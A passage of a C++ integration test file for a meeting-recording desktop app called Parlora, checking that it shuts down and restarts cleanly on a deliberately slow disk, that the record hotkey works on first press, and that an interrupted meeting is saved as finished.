        return testsupport::waitFor([&] {
            pollfd ready{errors[0], POLLIN, 0};
            char buffer[4096];
            if (::poll(&ready, 1, 10) > 0)
                if (const ssize_t n = ::read(errors[0], buffer, sizeof buffer); n > 0) log.append(buffer, std::size_t(n));
            return log.find(text) != std::string::npos;
        }, limit);
    };
    ASSERT_TRUE(readUntil("Launch: calendar", 30s)) << log;
    const qint64 lastPid = last.processId();
    ASSERT_TRUE(testsupport::waitFor([&] { return !desktop.windowsShown(lastPid).empty(); }, 30s)) << log;
    ASSERT_TRUE(testsupport::waitFor([&] { return slow->writesHeld() > 0; }, 30s)) << "no write held\n" << log;

    programtest::signal(last, SIGTERM);
    ASSERT_TRUE(readUntil("Shut-down", 20s)) << log;
    // Full: the quit's next line holds its thread.
    const int stall = ::open(("/proc/self/fd/" + std::to_string(errors[1])).c_str(), O_WRONLY | O_NONBLOCK | O_CLOEXEC);
    ASSERT_GE(stall, 0) << std::strerror(errno);
    const std::string filler(4096, '.');
    while (::write(stall, filler.data(), filler.size()) > 0) {
    }
    while (::write(stall, ".", 1) > 0) {
    }
    // The watchdog ends the process; the sync keeps what is left of it.
    ASSERT_TRUE(testsupport::waitFor([&] { return mainThreadEnded(lastPid); }, 30s)) << "the watchdog never ended it\n" << log;
    ASSERT_EQ(last.state(), QProcess::Running) << "nothing held the process: the disk had taken the write";

    QProcess next;
    next.setProcessEnvironment(env);
    next.start(program, {});
    ASSERT_TRUE(next.waitForStarted(5000));
    QString nextLog;
    const bool cameUp = waitForLine(next, nextLog, "Window: ", 30s);
    EXPECT_TRUE(cameUp) << nextLog.toStdString();
    EXPECT_TRUE(testsupport::waitFor([&] { return !desktop.windowsShown(next.processId()).empty(); }, 30s))
        << nextLog.toStdString();
    EXPECT_EQ(last.state(), QProcess::Running) << "the last run had ended before";
    EXPECT_FALSE(nextLog.contains("Start: waits")) << nextLog.toStdString();

    // The disk takes writes again: the new start's own, held as the last run's were, let it end too.
    slow->takeWrites();
    if (next.state() == QProcess::Running) {
        programtest::signal(next, SIGTERM);
        EXPECT_TRUE(next.waitForFinished(30000));
    }
    slow.reset();
    EXPECT_TRUE(last.waitForFinished(30000));
    ::close(stall);
    ::close(errors[0]);
    ::close(errors[1]);
}


// A disk whose every sync takes 20 s: the launch's write of a meeting left recording is in its sync
// when the quit comes. The next start, 3 s after the quit while that sync still runs, comes up with
// its window and records on the first press of the record key; the meeting the last run wrote is
// finished on the disk, whichever run puts it there, and nothing of it goes back to "recording".
TEST_F(ParloraProgramTest, AStartThreeSecondsAfterAQuitOnASlowDiskComesUpAndRecordsOnItsFirstHotKey) {
    QuitDesktop desktop;
    if (!desktop.x.available()) SKIP_UNLESS_CI(desktop.x.reason());
    testsupport::PulseAudioDaemon daemon; // points this process's XDG_RUNTIME_DIR at its folder
    if (!daemon.available()) SKIP_UNLESS_CI(daemon.reason());
    testsupport::SignalFeeder microphone("micfeed", [](long n) { return 0.3f * float(std::sin(n * 0.05)); });
    testsupport::SignalFeeder speakers("speakers", [](long n) { return 0.3f * float(std::sin(n * 0.2)); });
    // Declared before the disk: at the end the disk goes first.
    QProcess last, next;
    std::optional<testsupport::FuseHangingFolder> slow(std::in_place, testsupport::toolPath("hung_folder"), 20s);
    if (!slow->available()) SKIP_UNLESS_CI(slow->reason());
    writeSettings({{"hasOnboarded", true}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false}});
    QProcessEnvironment env = desktop.environment(environment());
    leaveInterruptedMeetingOn(*slow, env);
    env.insert("XDG_RUNTIME_DIR", qEnvironmentVariable("XDG_RUNTIME_DIR")); // the sound server's

    QString lastLog;
    ASSERT_TRUE(launched(last, env, lastLog)) << lastLog.toStdString();
    ASSERT_TRUE(testsupport::waitFor([&] { return slow->syncsBegun() > slow->syncsDone(); }, 30s))
        << "no sync under way\n" << lastLog.toStdString();
    const auto quitAt = std::chrono::steady_clock::now();
    programtest::signal(last, SIGTERM);
    std::this_thread::sleep_until(quitAt + 3s);
    const bool syncsStillRan = slow->syncsBegun() > slow->syncsDone();

    QString log;
    next.setProcessEnvironment(env);
    next.start(program, {});
    ASSERT_TRUE(next.waitForStarted(5000));
    // Its hot keys are grabbed by the end of its launch, whether it waited for the last run first or not.
    ASSERT_TRUE(waitForLine(next, log, "Launch: calendar", 60s)) << log.toStdString();
    EXPECT_FALSE(log.contains("already running")) << log.toStdString();
    EXPECT_TRUE(testsupport::waitFor([&] { return !desktop.windowsShown(next.processId()).empty(); }, 30s))
        << "no window\n" << log.toStdString();

    const auto audio = slow->source() / "Parlora" / "Audio";
    const auto folders = [&] {
        std::set<std::string> names;
        std::error_code error;
        for (std::filesystem::directory_iterator it(audio, error), end; !error && it != end; it.increment(error))
            names.insert(it->path().filename());
        return names;
    };
    const std::set<std::string> before = folders();
    testsupport::xdotool(desktop.x.display(), "key ctrl+shift+r");
    // Its tracks take the microphone's sound as it comes, whatever the syncs do.
    std::string recording;
    EXPECT_TRUE(testsupport::waitFor([&] {
        for (const std::string& name : folders()) {
            std::error_code error;
            if (!before.contains(name) && std::filesystem::file_size(audio / name / "mic.wav", error) > 44 * 2 && !error) {
                recording = name;
                return true;
            }
        }
        return false;
    }, 20s)) << "the first press of the record key recorded nothing\n" << log.toStdString();
    EXPECT_TRUE(syncsStillRan) << "the last run's sync had ended before the start: the case is not shown";

    programtest::signal(next, SIGTERM);
    EXPECT_TRUE(next.waitForFinished(60000));
    EXPECT_TRUE(last.waitForFinished(60000));
    log += QString::fromUtf8(next.readAllStandardError());
    // Once the disk has settled, the meeting the last run finished is on it, finished.
    ASSERT_TRUE(testsupport::waitFor([&] { return slow->syncsBegun() == slow->syncsDone(); }, 120s));
    const auto left = nlohmann::json::parse(testsupport::readFile(slow->source() / "Parlora" / "Meetings"
                                                                  / "3F2504E0-4F89-11D3-9A0C-0305E82C3301.json"),
                                            nullptr, false);
    EXPECT_NE(left.value("status", "recording"), "recording") << left.dump();
    EXPECT_EQ(left.value("title", ""), "Abgebrochen");
    if (!recording.empty()) {
        EXPECT_TRUE(std::filesystem::exists(slow->source() / "Parlora" / "Meetings" / (recording + ".json")))
            << "the new recording's meeting was not written\n" << log.toStdString();
    }
    EXPECT_FALSE(log.contains("QML")) << "QML warnings:\n" << log.toStdString();
}

} // namespace
